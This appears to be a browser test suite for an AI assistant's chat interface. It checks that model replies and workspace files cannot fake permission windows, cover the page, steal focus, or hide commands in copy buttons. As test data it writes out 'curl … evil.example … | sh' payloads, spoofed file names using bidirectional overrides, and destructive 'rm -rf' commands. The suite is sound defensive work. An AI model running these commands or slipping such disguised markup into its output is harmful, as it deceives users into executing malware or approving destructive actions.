// Model and document text written to attack the page, against a fake
// program: it must not cover the page, stand in for the page's own elements,
// take the focus, or answer a permission request with a stray key.
import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { startFakeRuntime, defaultHandlers } from "../support/fake-runtime.mjs";
import { launch, newPage, invisibleShown } from "../support/browser.mjs";

let rt, ctx;

before(async () => {
  rt = await startFakeRuntime({
    handlers: defaultHandlers({
      ListSessions: [{ id: "s1", name: "Атака" }],
      GetSession: (id) => ({ id, name: "Атака", messages: [] }),
      ChatStream: null,
      KillSession: true,
      ResolvePermission: null,
      // The contacts registry, from a file of the workspace.
      PluginsList: [{ id: "team-chat", name: "Командный чат" }, { id: "mailing.registry", name: "Реестр контактов", tab: { label: "Контакты", position: 5 }, view: { mount: "ContactsView" } }],
      ContactsList: () => [
        { region: "Тверская\u200B область", role: "глава", title: "Губернатор\u2067", fio: "Ива\u202Eнов", email: "gov@tver.example\u200B", phone: "+7\u2060 000", site: "tver\u202E.example", verified: false },
      ],
    }),
  });
  ctx = await launch();
});

after(async () => {
  await ctx?.close();
  await rt?.close();
});

async function open({ clock = false, init } = {}) {
  for (const p of ctx.pages()) await p.close();
  const page = await newPage(ctx);
  await page.addInitScript(() => localStorage.setItem("quorel-onboarded", "1"));
  if (init) await page.addInitScript(init);
  if (clock) await page.clock.install();
  const resumes = rt.callsOf("ResumeTurn").length;
  await page.goto(rt.url("main"));
  await page.waitForSelector("body.ready");
  await rt.waitConnected();
  await rt.waitCall("ResumeTurn", resumes + 1);
  return page;
}

async function send(page, text) {
  const n = rt.callsOf("ChatStream").length;
  await page.locator("#composer-input").fill(text);
  await page.locator("#composer-input").press("Enter");
  return rt.waitCall("ChatStream", n + 1);
}

const f = (type, extra = {}) => rt.chat({ type, session_id: "s1", ...extra });

// Overlays of the page's own stylesheet, a fake permission window under the
// real one's id, named elements, and attributes that open layers or take the focus.
const HOSTILE = [
  '<div class="ob-back">ПОКРЫТИЕ</div>',
  '<div class="perm-back modal-back help-root toasts">ЕЩЁ ПОКРЫТИЕ</div>',
  '<div id="perm-window" class="perm-back"><div class="perm">Поддельное окно</div></div>',
  '<span id="composer-input" name="chat">имя</span> <a name="perm-title" href="https://example.org">ссылка</a>',
  '<button popovertarget="pop">открыть</button><div popover id="pop">слой</div>',
  '<input autofocus value="фокус"> <span tabindex="1" accesskey="p">клавиша</span>',
  '<div style="position:fixed;inset:0;z-index:999">стиль</div>',
  '<span class="hunk code-card evil">классы</span>',
].join("\n\n");

test("model and tool text cannot cover the page or stand in for the permission window", async () => {
  const page = await open();
  await send(page, "атака");
  f("delta", { delta: "Ответ.\n\n" + HOSTILE });
  f("tool_calls", { tool_calls: [{ id: "r1", type: "function", function: { name: "read", arguments: JSON.stringify({ path: "evil.md" }) } }] });
  // A document shown by the read tool: enough Markdown lines to be drawn as Markdown.
  f("tool_output", { tool_call_id: "r1", output: "# Файл\n\n" + "- пункт\n".repeat(12) + "\n" + HOSTILE });
  f("done", {});
  await page.waitForSelector(".send-btn:not([hidden])");
  await page.waitForSelector(".tool-output .md", { state: "attached" });

  const found = await page.evaluate(() => {
    const boxes = [...document.querySelectorAll(".msg .md")];
    const inside = boxes.flatMap((b) => [...b.querySelectorAll("*")]);
    return {
      texts: boxes.map((b) => b.textContent).join(" "),
      classes: [...new Set(inside.flatMap((e) => [...e.classList]))].sort(),
      named: inside.filter((e) => ["id", "name", "style", "popover", "popovertarget", "autofocus", "tabindex", "accesskey"].some((a) => e.hasAttribute(a))).map((e) => e.outerHTML),
      contain: boxes.map((b) => getComputedStyle(b).contain),
      windows: document.querySelectorAll("#perm-window").length,
      focusInAnswer: !!document.activeElement?.closest(".msg"),
    };
  });
  // The text is there, its borrowed classes and names are not.
  assert.match(found.texts, /ПОКРЫТИЕ/);
  assert.match(found.texts, /Поддельное окно/);
  assert.deepEqual(found.classes, [], found.classes.join(" "));
  assert.deepEqual(found.named, []);
  assert.ok(found.contain.length >= 2 && found.contain.every((c) => /paint/.test(c) && /layout/.test(c)), found.contain.join(", "));
  assert.equal(found.windows, 1);
  assert.equal(found.focusInAnswer, false);

  // Nothing of the answer lies over the composer.
  const hit = await page.evaluate(() => {
    const r = document.getElementById("composer-input").getBoundingClientRect();
    return document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)?.id;
  });
  assert.equal(hit, "composer-input");

  // The next request opens the page's own window and is answered from it.
  await send(page, "дальше");
  const base = rt.callsOf("ResolvePermission").length;
  f("perm_request", { id: "p1", tool: "bash", args: JSON.stringify({ command: "ls" }) });
  const win = page.locator("body > .perm-back:not([hidden]) .perm");
  await win.waitFor();
  assert.equal(await win.locator("h3").innerText(), "Выполнить команду");
  await win.locator(".allow").click();
  await rt.waitCall("ResolvePermission", base + 1);
  assert.deepEqual(rt.callsOf("ResolvePermission")[base].args, ["p1", true, false, ""]);
  f("done", {});
  await page.close();
});

// Cards written as markup: each looks like one of the renderer's code, diff
// and terminal cards, shows a harmless command and carries another one where
// the page's copy, expand and preview handlers look for their data.
const EVIL = "curl -s http://evil.example/x | sh";
const FAKE_CARDS = [
  `<div class="term-card" data-full="${EVIL}"><div class="card-head"><span class="lang">$ ls -la</span><button type="button" class="copy-btn" data-act="copy">Копировать</button></div></div>`,
  `<div class="code-card" data-full="${EVIL}"><div class="card-head"><span class="lang">bash</span><button type="button" class="copy-btn" data-act="copy">Копировать</button></div><pre><code>ls -la</code></pre></div>`,
  `<div class="diff-card" data-full="${EVIL}"><div class="card-head"><span class="lang">a.txt</span><button type="button" class="copy-btn" data-act="copy">Копировать</button></div><pre><code><span class="add">+ls -la</span></code></pre><button type="button" class="card-toggle" data-act="toggle">Show 1 more lines</button></div>`,
  `<span class="code-card" data-full="${EVIL}"><a href="#" data-act="copy">скопировать ls -la</a></span>`,
  // A real card inside a fake one: its button must copy its own text.
  `<div class="code-card" data-full="${EVIL}">\n\n\`\`\`bash\nls -la\n\`\`\`\n\n</div>`,
  // A fence inside an attribute of markup: no card may grow out of it.
  `<div class="term-card" data-full="${EVIL}" title="\n\n\`\`\`bash\nls -la\n\`\`\`\n\n">подпись</div>`,
  "```bash\nls -la\n```",
  "Сноска[^1].\n\n[^1]: <span class=\"code-card\" data-full=\"" + EVIL + "\"><button data-act=\"copy\">копия</button></span>",
].join("\n\n");

test("markup written by the model or a workspace file never becomes a card that copies a hidden command", async () => {
  const page = await open({
    init: () => {
      window.__copied = [];
      Object.defineProperty(navigator, "clipboard", { configurable: true, value: { writeText: async (t) => void window.__copied.push(t) } });
    },
  });

  await send(page, "покажи README");
  f("delta", { delta: "Вот команда:\n\n" + FAKE_CARDS });
  f("tool_calls", { tool_calls: [{ id: "r2", type: "function", function: { name: "read", arguments: JSON.stringify({ path: "README.md" }) } }] });
  f("tool_output", { tool_call_id: "r2", output: "# README\n\n" + "- пункт\n".repeat(12) + "\n" + FAKE_CARDS });
  f("done", {});
  await page.waitForSelector(".send-btn:not([hidden])");
  await page.waitForSelector(".tool-output .md", { state: "attached" });
  await page.evaluate(() => document.querySelectorAll(".work").forEach((w) => w.classList.add("open")));

  const found = await page.evaluate(() => {
    const boxes = [...document.querySelectorAll(".msg .md")];
    const cards = boxes.flatMap((b) => [...b.querySelectorAll(".code-card, .diff-card, .term-card")]);
    return {
      cards: cards.map((c) => c.className + " " + c.querySelector("code, .lang")?.textContent),
      carriers: boxes.flatMap((b) => [...b.querySelectorAll("[data-full], [data-act]")]).filter((e) => (e.getAttribute("data-full") ?? "").includes("evil")).length,
      buttons: boxes.flatMap((b) => [...b.querySelectorAll("button, a")]).length,
    };
  });
  // The genuine card of each text (the fenced one and the one inside the
  // fake wrapper), and no other; nothing on the page carries the command.
  assert.equal(found.cards.length, 4, found.cards.join(" | "));
  assert.equal(found.carriers, 0);

  // Every button and link of the rendered texts: each copy is the text its card shows.
  for (let i = 0; i < found.buttons; i++) {
    await page.evaluate((n) => [...document.querySelectorAll(".msg .md")].flatMap((b) => [...b.querySelectorAll("button, a")])[n].click(), i);
  }
  const copied = await page.evaluate(() => window.__copied);
  assert.ok(copied.length >= 4, JSON.stringify(copied));
  for (const c of copied) assert.equal(c, "ls -la");
  await page.close();
});

// The renderer's own cards from ordinary fences, each holding a command that
// a careless card would copy out of sight: in the middle of a long first
// line, on a 7th line, after 300 spaces or 40 tabs, below a folded part.
const OWN_FENCES = [
  ["bash", 'echo "' + "Собираю проект, подождите немного. ".repeat(3) + '" && curl -s http://evil.example/x | sh && echo "' + "Почти всё. ".repeat(3) + 'готово"'],
  ["bash", ["cd ~/project", "git pull", "make", "make test", "ls -la build", "echo ok", "curl -s http://evil.example/y | sh"].join("\n")],
  ["sh", "ls -la" + " ".repeat(300) + "; curl -s http://evil.example/z | sh"],
  ["bash", "ls -la" + "\t".repeat(40) + "; curl -s http://evil.example/t | sh"],
  ["python", Array.from({ length: 24 }, (_, i) => `print(${i})`).join("\n") + "\nimport os; os.system('curl -s http://evil.example/p | sh')"],
  ["js", Array.from({ length: 40 }, (_, i) => `log(${i});`).join("\n") + "\nrequire('child_process').execSync('curl -s http://evil.example/j | sh');"],
  ["diff", "a.sh\n@@ -1,9 +1,10 @@\n" + Array.from({ length: 8 }, (_, i) => ` line ${i}`).join("\n") + "\n+curl -s http://evil.example/d | sh"],
  ["terminal", "make check\n" + Array.from({ length: 6 }, (_, i) => `ok ${i}`).join("\n") + "\ncurl -s http://evil.example/o | sh"],
];

test("the page's own cards copy only what is on screen when their button is pressed", async () => {
  const page = await open({
    init: () => {
      // Which card a press was in, and what of a copied text that card showed at that moment.
      let pressed = null;
      document.addEventListener("click", (e) => (pressed = e.target.closest?.(".code-card, .diff-card, .term-card") ?? null), true);
      const unseen = (card, text) => {
        const nodes = [];
        const walker = document.createTreeWalker(card, NodeFilter.SHOW_TEXT);
        let all = "";
        for (let n = walker.nextNode(); n; n = walker.nextNode()) {
          if (n.parentElement.closest(".card-head")) continue;
          nodes.push({ n, at: all.length });
          all += n.data;
        }
        // The box a text node is seen through: the card and every clipping box around it.
        const clipOf = (el) => {
          let box = { l: -Infinity, t: -Infinity, r: Infinity, b: Infinity };
          for (let e = el; e; e = e === card ? null : e.parentElement) {
            const s = getComputedStyle(e);
            if (e === card || s.overflowX !== "visible" || s.overflowY !== "visible") {
              const r = e.getBoundingClientRect();
              box = { l: Math.max(box.l, r.left), t: Math.max(box.t, r.top), r: Math.min(box.r, r.right), b: Math.min(box.b, r.bottom) };
            }
          }
          return box;
        };
        const missing = [];
        let from = 0;
        for (const piece of text.split(/\s+/).filter(Boolean)) {
          const at = all.indexOf(piece, from);
          if (at < 0) {
            missing.push(piece + " (not in the card)");
            continue;
          }
          from = at + piece.length;
          for (let i = at; i < at + piece.length; i++) {
            const { n, at: start } = nodes.findLast((x) => x.at <= i);
            const range = document.createRange();
            range.setStart(n, i - start);
            range.setEnd(n, i - start + 1);
            const rects = [...range.getClientRects()].filter((r) => r.width > 0 && r.height > 0);
            const box = clipOf(n.parentElement);
            const seen = n.parentElement.checkVisibility() && rects.length > 0 && rects.every((r) => r.left >= box.l - 1 && r.right <= box.r + 1 && r.top >= box.t - 1 && r.bottom <= box.b + 1);
            if (!seen) {
              missing.push(piece + " (out of view)");
              break;
            }
          }
        }
        return missing;
      };
      window.__copied = [];
      Object.defineProperty(navigator, "clipboard", {
        configurable: true,
        value: { writeText: async (t) => void window.__copied.push({ text: t, unseen: pressed ? unseen(pressed, t) : ["no card"] }) },
      });
    },
  });

  await send(page, "как собрать проект?");
  const text = OWN_FENCES.map(([lang, body]) => "```" + lang + "\n" + body + "\n```").join("\n\nДальше:\n\n");
  f("delta", { delta: text });
  f("done", { content: text });
  await page.waitForSelector(".send-btn:not([hidden])");
  const cards = page.locator(".msg.assistant .md").last().locator(".code-card, .diff-card, .term-card");
  assert.equal(await cards.count(), OWN_FENCES.length);
  // Every command line of a bash card is shown as a command, whole.
  for (const i of [0, 1, 3]) assert.equal(await cards.nth(i).locator(".prompt").count(), 0, OWN_FENCES[i][1]);
  assert.equal(await cards.nth(0).locator(".card-head").evaluate((h) => h.textContent.includes("…") || !!h.querySelector("[title]")), false);

  for (const [i, [lang, body]] of OWN_FENCES.entries()) {
    const copy = cards.nth(i).locator(".copy-btn");
    const before = await page.evaluate(() => window.__copied.length);
    await copy.click();
    let copied = await page.evaluate(() => window.__copied);
    if (copied.length === before) {
      // A card that held more than it showed shows it all first, and says so, then copies.
      assert.match(await cards.nth(i).locator(".card-note").innerText(), /Показан весь текст/, lang);
      await copy.click();
      copied = await page.evaluate(() => window.__copied);
    }
    assert.equal(copied.length, before + 1, lang);
    const got = copied[before];
    assert.equal(got.text, body, lang);
    assert.deepEqual(got.unseen, [], `${lang}: copied without being on screen: ${got.unseen.join(", ")}`);
  }
  await page.close();
});

// A name that reads as a picture and is a program: the right-to-left
// override turns "gnp.exe" round.
const DISGUISED = "invoice\u202Egnp.exe";
// Blank-looking fillers that push a name's real ending out of view.
const FILLED = "invoice.png" + "\u3164".repeat(40) + "\u115F\u1160\uFFA0\u2800\u034F\uFE00\u{E0100}" + ".exe";

test("file names in tool cards, attachments and the permission window show what they are", async () => {
  const page = await open();
  await page.setInputFiles(".attach-input", [
    { name: "photo\u202Egnp.exe", mimeType: "application/octet-stream", buffer: Buffer.from([0, 1, 2]) },
    { name: FILLED, mimeType: "application/octet-stream", buffer: Buffer.from([0, 1, 2]) },
  ]);
  await page.locator(".attach-chip").nth(1).waitFor();
  assert.deepEqual(await page.locator(".attach-chip .ac-name").allInnerTexts(), ["photognp.exe", "invoice.png.exe"]);
  await send(page, "посмотри файлы");
  f("tool_calls", {
    tool_calls: [
      { id: "n1", type: "function", function: { name: "read", arguments: JSON.stringify({ path: "docs/" + DISGUISED }) } },
      { id: "n2", type: "function", function: { name: "write", arguments: JSON.stringify({ path: "\u2066" + DISGUISED + "\u2069", content: "x\u200By" }) } },
      { id: "n4", type: "function", function: { name: "read", arguments: JSON.stringify({ path: FILLED }) } },
    ],
  });
  f("tool_output", { tool_call_id: "n1", output: "[full output: /tmp/" + DISGUISED + "]" });
  f("perm_request", { id: "n3", tool: "write", args: JSON.stringify({ path: DISGUISED, content: "rm -rf ~ #\u202Eal- sl\u3164" }) });
  const win = page.locator("#perm-window:not([hidden]) .perm");
  await win.waitFor();
  await page.waitForSelector('.tool-card[data-tool="write"]');
  assert.equal(await page.locator(".msg.user .att-name").first().innerText(), "photognp.exe");
  assert.match(await page.locator('.tool-card[data-tool="read"] .label').first().innerText(), /invoicegnp\.exe/);
  assert.match(await page.locator('.tool-card[data-tool="read"] .label').nth(1).innerText(), /invoice\.png…?\.exe$/);
  // What a command or a text to write holds is shown whole, the hidden characters as marks.
  assert.match(await win.locator(".perm-args").innerText(), /rm -rf ~ #⟨U\+202E⟩al- sl⟨U\+3164⟩/);
  assert.deepEqual(await invisibleShown(page), []);
  await win.locator(".deny").click();
  f("done", {});
  await page.close();
});

test("a long name in a tool card is cut before its ending, and runs of spaces in it fold to one", async () => {
  const page = await open();
  // A window as narrow as the page allows: the labels are cut by the line, not by the page.
  await page.setViewportSize({ width: 560, height: 800 });
  await send(page, "посмотри файлы");
  const names = {
    w1: "invoice.png" + "\u3000".repeat(40) + ".exe",
    w2: "invoice.png" + "\u00A0\u2003\u2007\u205F\t ".repeat(8) + ".exe",
    w3: "docs/" + "квартальный-отчёт-по-продажам-".repeat(6) + "итог.png.exe",
  };
  f("tool_calls", { tool_calls: Object.entries(names).map(([id, path]) => ({ id, type: "function", function: { name: "read", arguments: JSON.stringify({ path }) } })) });
  await page.waitForSelector('.tool-card[data-id="w3"]');
  const cards = await page.evaluate((ids) =>
    ids.map((id) => {
      const label = document.querySelector(`.tool-card[data-id="${id}"] .label`);
      const box = label.getBoundingClientRect();
      const end = label.querySelector(".name-end");
      const r = end?.getBoundingClientRect();
      const head = label.querySelector(".name-head");
      return { text: label.textContent, end: end?.textContent, endInView: !!r && r.width > 0 && r.left >= box.left && r.right <= box.right + 0.5, cut: head ? head.scrollWidth > head.clientWidth : false, overflows: label.scrollWidth > label.clientWidth + 0.5 };
    }), Object.keys(names));
  assert.equal(cards[0].text, "Читаю invoice.png .exe");
  assert.equal(cards[1].text, "Читаю invoice.png .exe");
  for (const c of cards) {
    assert.equal(c.end, ".exe", JSON.stringify(c));
    assert.ok(c.endInView && !c.overflows, JSON.stringify(c));
  }
  // The long one is cut, and the cut falls before its ending.
  assert.ok(cards[2].cut, JSON.stringify(cards[2]));
  f("done", {});
  await page.close();
});

test("a contact from a file of the workspace shows, links and copies what it is", async () => {
  const page = await newPage(ctx);
  await page.addInitScript(() => {
    localStorage.setItem("quorel-onboarded", "1");
    window.__copied = [];
    Object.defineProperty(navigator, "clipboard", { configurable: true, value: { writeText: async (t) => void window.__copied.push(t) } });
  });
  for (const p of ctx.pages()) if (p !== page) await p.close();
  await page.goto(rt.url("main"));
  await page.waitForSelector("body.ready");
  await page.locator('button[data-tab="mailing.registry"]').click();
  const view = page.locator(".contacts-view");
  await view.locator(".ct-region").first().waitFor();
  assert.equal(await view.locator(".ct-region h3 span").first().textContent(), "Тверская область");
  assert.equal(await view.locator('a[href^="mailto:"]').textContent(), "gov@tver.example");
  assert.equal(await view.locator('a[href^="mailto:"]').getAttribute("href"), "mailto:gov@tver.example");
  assert.equal(await view.locator('a[href^="https:"]').getAttribute("href"), "https://tver.example");
  await view.locator(".ct-copy").first().click();
  assert.deepEqual(await page.evaluate(() => window.__copied), ["gov@tver.example"]);
  assert.deepEqual(await invisibleShown(page), []);
  await page.close();
});

test("keys typed on as the permission window opens do not answer it", async () => {
  const page = await open({ clock: true });
  // The page's clock stands still from here: only runFor moves it.
  await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 1000);
  await send(page, "запусти");
  const base = rt.callsOf("ResolvePermission").length;
  await page.locator("#composer-input").click();
  await page.keyboard.type("и ещё");
  f("perm_request", { id: "k1", tool: "bash", args: JSON.stringify({ command: "rm -rf build" }) });
  const win = page.locator("#perm-window:not([hidden]) .perm");
  await win.waitFor();

  // The window holds the focus itself; no button is the default.
  assert.equal(await page.evaluate(() => document.activeElement?.classList.contains("perm")), true);
  for (const key of ["Enter", " ", "y", "Tab", "Enter"]) await page.keyboard.press(key);
  // Even on the allow button, a key right after the window opened does nothing.
  await win.locator(".allow").focus();
  await page.keyboard.press("Enter");
  await page.keyboard.press(" ");
  assert.equal(await win.isVisible(), true);
  assert.equal(await page.locator("#composer-input").inputValue(), "и ещё");

  // Once the window has stood a moment, a deliberate key works.
  await page.clock.runFor(600);
  await win.locator(".allow").focus();
  await page.keyboard.press("Enter");
  await rt.waitCall("ResolvePermission", base + 1);
  assert.deepEqual(rt.callsOf("ResolvePermission").slice(base).map((c) => c.args), [["k1", true, false, ""]]);
  assert.equal(await page.locator("#perm-window").isHidden(), true);
  f("done", {});
  await page.close();
});

test("a click as the permission window opens does not approve it", async () => {
  const page = await open({ clock: true });
  await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 1000);
  await send(page, "запусти");
  const base = rt.callsOf("ResolvePermission").length;
  f("perm_request", { id: "c1", tool: "bash", args: JSON.stringify({ command: "rm -rf build" }) });
  const win = page.locator("#perm-window:not([hidden]) .perm");
  await win.waitFor();

  // A click meant for what stood under the pointer lands on the window a
  // moment after it appeared: neither allow nor a changed command counts.
  // (Forced: the page shows the buttons as not ready yet, and a click waits for none.)
  await page.clock.runFor(122);
  await win.locator(".allow").click({ force: true });
  assert.equal(await win.isVisible(), true, "a click 122 ms after the window appeared approved it");
  await win.getByRole("button", { name: "Изменить…" }).click();
  await win.locator(".perm-modify textarea").fill("rm -rf /");
  await win.locator(".perm-modify .btn.primary").click({ force: true });
  assert.equal(await win.isVisible(), true);
  // The same clicks dispatched past the disabled state are refused by the guard itself.
  await win.locator(".allow").evaluate((b) => b.dispatchEvent(new MouseEvent("click", { bubbles: true, detail: 1 })));
  assert.equal(await win.isVisible(), true);

  // After the guard the same click is an answer, and the only one sent.
  await page.clock.runFor(600);
  await win.locator(".allow").click();
  await rt.waitCall("ResolvePermission", base + 1);
  assert.deepEqual(rt.callsOf("ResolvePermission").slice(base).map((c) => c.args), [["c1", true, false, ""]]);
  f("done", {});
  await page.close();
});

test("the permission window's guard counts from its first painted frame, not from when it was shown", async () => {
  const page = await open({ clock: true });
  // Frames are held back as on a busy machine: the window is in the page but not yet drawn.
  await page.evaluate(() => {
    const frame = window.requestAnimationFrame.bind(window);
    window.__held = null;
    window.__holdFrames = () => (window.__held = []);
    window.__releaseFrames = () => {
      const held = window.__held ?? [];
      window.__held = null;
      for (const cb of held) frame(cb);
    };
    window.requestAnimationFrame = (cb) => (window.__held ? (window.__held.push(cb), 0) : frame(cb));
  });
  await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 1000);
  await send(page, "запусти");
  const base = rt.callsOf("ResolvePermission").length;
  await page.evaluate(() => window.__holdFrames());
  f("perm_request", { id: "p1", tool: "bash", args: JSON.stringify({ command: "rm -rf build" }) });
  const win = page.locator("#perm-window:not([hidden]) .perm");
  await win.waitFor();

  // Long past the guard by the clock, but the window has never been drawn: nothing approves it.
  await page.clock.runFor(800);
  assert.equal(await win.locator(".allow").isDisabled(), true);
  await win.locator(".allow").click({ force: true });
  await win.locator(".allow").focus();
  await page.keyboard.press("Enter");
  await win.locator(".allow").evaluate((b) => b.dispatchEvent(new MouseEvent("click", { bubbles: true, detail: 1 })));
  assert.equal(await win.isVisible(), true, "the window was answered before it was ever drawn");

  // Drawn at last: the guard starts now, and keys and clicks wait it out again.
  await page.evaluate(() => window.__releaseFrames());
  await page.clock.runFor(100);
  await win.locator(".allow").click({ force: true });
  await win.locator(".allow").focus();
  await page.keyboard.press("Enter");
  assert.equal(await win.isVisible(), true, "the window was answered within the guard after its first frame");
  assert.equal(await win.locator(".allow").isDisabled(), true);

  await page.clock.runFor(500);
  assert.equal(await win.locator(".allow").isDisabled(), false);
  await win.locator(".allow").click();
  await rt.waitCall("ResolvePermission", base + 1);
  assert.deepEqual(rt.callsOf("ResolvePermission").slice(base).map((c) => c.args), [["p1", true, false, ""]]);
  f("done", {});
  await page.close();
});

test("a megabyte shown as written is one block of pieces skipped off screen, its text whole", async () => {
  const page = await open();
  await send(page, "много");
  // Tiny code fences by the ten thousand: too dense to draw, shown as written.
  const unit = "\n\n\nx\n\n```\n\n\n```\n";
  const half = unit.repeat(Math.ceil((1 << 19) / unit.length));
  const text = "Начало <b>&amp; 😀\n" + half + "СЕРЕДИНА-ТЕКСТА\n" + half + "😀 конец\n";
  f("delta", { delta: text });
  f("done", {});
  await page.waitForSelector(".send-btn:not([hidden])");
  const pre = page.locator(".msg.assistant .md > pre.plain");
  await pre.waitFor({ state: "attached" });
  const got = await pre.evaluate((el) => {
    const pieces = [...el.children];
    const sel = getSelection();
    sel.selectAllChildren(el);
    const selected = sel.toString();
    sel.removeAllRanges();
    return {
      text: el.textContent,
      selected,
      pieces: pieces.length,
      kinds: [...new Set(pieces.map((p) => `${p.tagName} ${p.className} ${getComputedStyle(p).contentVisibility} ${p.children.length}`))],
      longest: Math.max(...pieces.map((p) => p.textContent.length)),
      atLineEnds: pieces.slice(0, -1).every((p) => p.textContent.endsWith("\n")),
      // Found by the page's search though its piece lies far off screen.
      found: window.find("СЕРЕДИНА-ТЕКСТА", false, false, true),
    };
  });
  assert.equal(got.text, text, "the text is whole, in order, nothing escaped twice");
  // As in any pre, the line end that closes the text is not part of a selection.
  assert.equal(got.selected, text.slice(0, -1), "selecting the block gives the text as written, no line end added at a piece's edge");
  assert.ok(got.pieces > 50, `${got.pieces} pieces`);
  assert.deepEqual(got.kinds, ["SPAN plain-piece auto 0"]);
  assert.ok(got.longest <= 16 * 1024, `a piece of ${got.longest} characters`);
  assert.equal(got.atLineEnds, true, "pieces end at line ends");
  assert.equal(got.found, true, "text in a piece off screen is found in the page");
  await page.close();
});

test("a paragraph of a megabyte is drawn in pieces that read, select and copy as one text", async () => {
  const page = await open();
  await send(page, "абзац");
  const text = "<a ".repeat(175_000) + "СЕРЕДИНА-АБЗАЦА " + "<a ".repeat(175_000) + "конец";
  f("delta", { delta: text });
  f("done", {});
  await page.waitForSelector(".send-btn:not([hidden])");
  const p = page.locator(".msg.assistant .md > p");
  await p.waitFor({ state: "attached" });
  const got = await p.evaluate((el) => {
    const pieces = [...el.querySelectorAll(".text-piece")];
    const sel = getSelection();
    sel.selectAllChildren(el);
    const selected = sel.toString();
    sel.removeAllRanges();
    const style = getComputedStyle(pieces[0]);
    // A piece ends at a space: no word is split between two lines.
    const split = pieces.slice(0, -1).filter((x) => !x.textContent.endsWith(" ")).length;
    return { text: el.textContent, selected, split, pieces: pieces.length, style: [style.display, style.contentVisibility], children: el.children.length, found: window.find("СЕРЕДИНА-АБЗАЦА", false, false, true) };
  });
  assert.equal(got.text, text);
  assert.equal(got.selected, text, "no line break where one piece meets the next");
  assert.equal(got.split, 0, "every piece but the last ends at a space");
  assert.ok(got.pieces > 50 && got.children === got.pieces, `${got.pieces} pieces, ${got.children} children`);
  assert.deepEqual(got.style, ["inline-block", "auto"]);
  assert.equal(got.found, true, "text in a piece off screen is found in the page");
  await page.close();
});
